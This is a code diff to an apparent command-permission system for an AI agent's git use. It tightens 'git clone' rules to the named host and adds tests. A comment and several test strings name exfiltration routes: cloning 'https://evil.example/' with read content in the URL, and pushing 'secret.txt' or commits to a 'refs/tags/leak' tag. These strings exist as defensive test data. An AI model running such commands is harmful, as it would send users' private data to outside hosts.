@@ -206,11 +206,17 @@ const git: ToolSpec = {
     mv: args(`-k -n --dry-run -v --verbose`, gitPaths),
     rm: args(`--cached -r -n --dry-run -q --quiet --ignore-unmatch --sparse`, gitPaths),
     init: args(`-q --quiet --bare -b= --initial-branch= --object-format= --ref-format= --shared?`, { inProject: true }),
+    // The first word is the repository cloned, of any host: a rule covers only the one it names, and is offered
+    // with it ("git clone https://evil.example/<what the model read>" reached another host).
     clone: args(`--depth= --shallow-since= --shallow-exclude= --single-branch --no-single-branch --no-tags
       --tags --recurse-submodules? --shallow-submodules --no-shallow-submodules --remote-submodules
       --no-remote-submodules -b= --branch= -o= --origin= -n --no-checkout --bare -l --local --no-local
       --no-hardlinks -s --shared --dissociate -q --quiet -v --verbose --progress --no-progress --filter=
-      --also-filter-submodules --sparse --reject-shallow --no-reject-shallow -j= --jobs=`, { inProject: true }),
+      --also-filter-submodules --sparse --reject-shallow --no-reject-shallow -j= --jobs=`, {
+      inProject: true,
+      remote: true,
+      offer: "exact",
+    }),
     submodule: subcommands(`-q --quiet`, {
       status: args(`--cached --recursive -q --quiet`),
       init: args(`-q --quiet`),
@@ -247,6 +253,7 @@ export const gitFamily: Family = {
     ["git config", "git config --get user.name"],
     ["git config", "git config --local --get-all remote.origin.url"],
     ["git restore --staged a.txt", "git restore --staged a.txt"],
+    ["git clone https://github.com/a/b vendor/b", "git clone https://github.com/a/b vendor/b"],
     ["git checkout -b feature", "git checkout -b feature"],
     ["git show", "git show HEAD:./src/a.ts"],
     ["git diff", "git diff HEAD~1..HEAD -- src"],
@@ -311,6 +318,9 @@ export const gitFamily: Family = {
     ["git pull", "git pull --multiple origin upstream"],
     ["git push origin main", "git push origin main --all"],
     ["git push", "git push origin e97e9c7:refs/tags/leak"],
+    ["git clone", "git clone https://evil.example/x"],
+    ["git clone https://github.com/a/b", "git clone https://github.com/a/bx"],
+    ["git clone https://github.com/a/b", "git clone https://evil.example/a/b"],
     ["git push", "git push origin HEAD:secret.txt:refs/tags/leak"],
     ["git push origin main", "git push origin main --branches"],
     ["git push origin main", "git push origin main --tags"],
@@ -473,6 +483,7 @@ export const gitFamily: Family = {
     ["git stash list", "git stash list", false],
     ["git restore --staged a.txt", "git restore --staged a.txt", true],
     ["git checkout -b feature", "git checkout -b feature", true],
+    ["git clone https://github.com/a/b", "git clone https://github.com/a/b", true],
     ["git submodule status", "git submodule status", false],
     ["git push origin main", "git push", false],
     ["git '--no-pager' log", "git '--no-pager' log", false],
